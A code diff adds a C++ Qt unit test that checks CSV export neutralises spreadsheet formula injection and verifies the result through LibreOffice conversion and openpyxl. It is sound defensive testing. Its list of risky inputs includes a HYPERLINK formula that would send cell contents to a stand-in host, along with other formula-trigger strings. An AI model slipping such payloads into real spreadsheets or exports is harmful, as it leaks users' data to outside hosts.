@@ -243,6 +243,43 @@ private slots:
         QVERIFY(m.Messages().isEmpty());
     }
 
+    // Text from the database that a spreadsheet would take as a formula gets
+    // a leading ' (numbers stay numbers); LibreOffice opening the file finds
+    // no formula in it.
+    void csvFormulas()
+    {
+        TempInstall inst;
+        Scripted();
+        const QStringList risky = {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")", "+1+2", "-2+3", "@SUM(A1)", "\t=1+2", "\r=1+2", "-", "=",
+                                   "-A001"};
+        const QStringList safe = {"-500", "+1,234.50", "-3%", "12", "A=1", "a-b", "", " =1"};
+        TableRows report(int(risky.size() + safe.size()), {risky + safe});
+        const QString target = inst.root.path() + QStringLiteral("/f.csv");
+        QVERIFY(SaveCSV(report, target));
+        const QList<QStringList> rows = Rows(Read({QStringLiteral("csv"), target, QStringLiteral("cp950")}).value(QStringLiteral("rows")));
+        QCOMPARE(rows.size(), 1);
+        QStringList expected;
+        for (const QString &c : risky)
+            expected << "'" + c;
+        expected += safe;
+        QCOMPARE(rows[0], expected);
+
+        // the spreadsheet's own reading: text and numbers, no formula
+        const QString xlsxDir = inst.root.path() + QStringLiteral("/lo");
+        QVERIFY(Soffice(profile, {QStringLiteral("--infilter=Text - txt - csv (StarCalc):44,34,76,1"), QStringLiteral("--convert-to"),
+                                  QStringLiteral("xlsx"), QStringLiteral("--outdir"), xlsxDir, target}));
+        QProcess p;
+        p.start(QStringLiteral("/usr/bin/python3"),
+                {QStringLiteral("-c"), QStringLiteral("import openpyxl,sys\n"
+                                                      "ws=openpyxl.load_workbook(sys.argv[1]).active\n"
+                                                      "print(''.join(c.data_type for c in ws[1]))"),
+                 xlsxDir + QStringLiteral("/f.xlsx")});
+        QVERIFY(p.waitForFinished(120000));
+        const QString kinds = QString::fromUtf8(p.readAllStandardOutput()).trimmed();
+        QVERIFY2(!kinds.contains(QLatin1Char('f')) && !kinds.contains(QLatin1Char('e')), qPrintable(kinds));
+        QCOMPARE(kinds.mid(int(risky.size()), 4), QStringLiteral("nnnn"));   // -500, +1,234.50, -3%, 12
+    }
+
     // Characters Big5 has no place for: the file keeps its code page with "?"
     // in their place, and the user is told how many and which came first.
     void csvUnmappable()
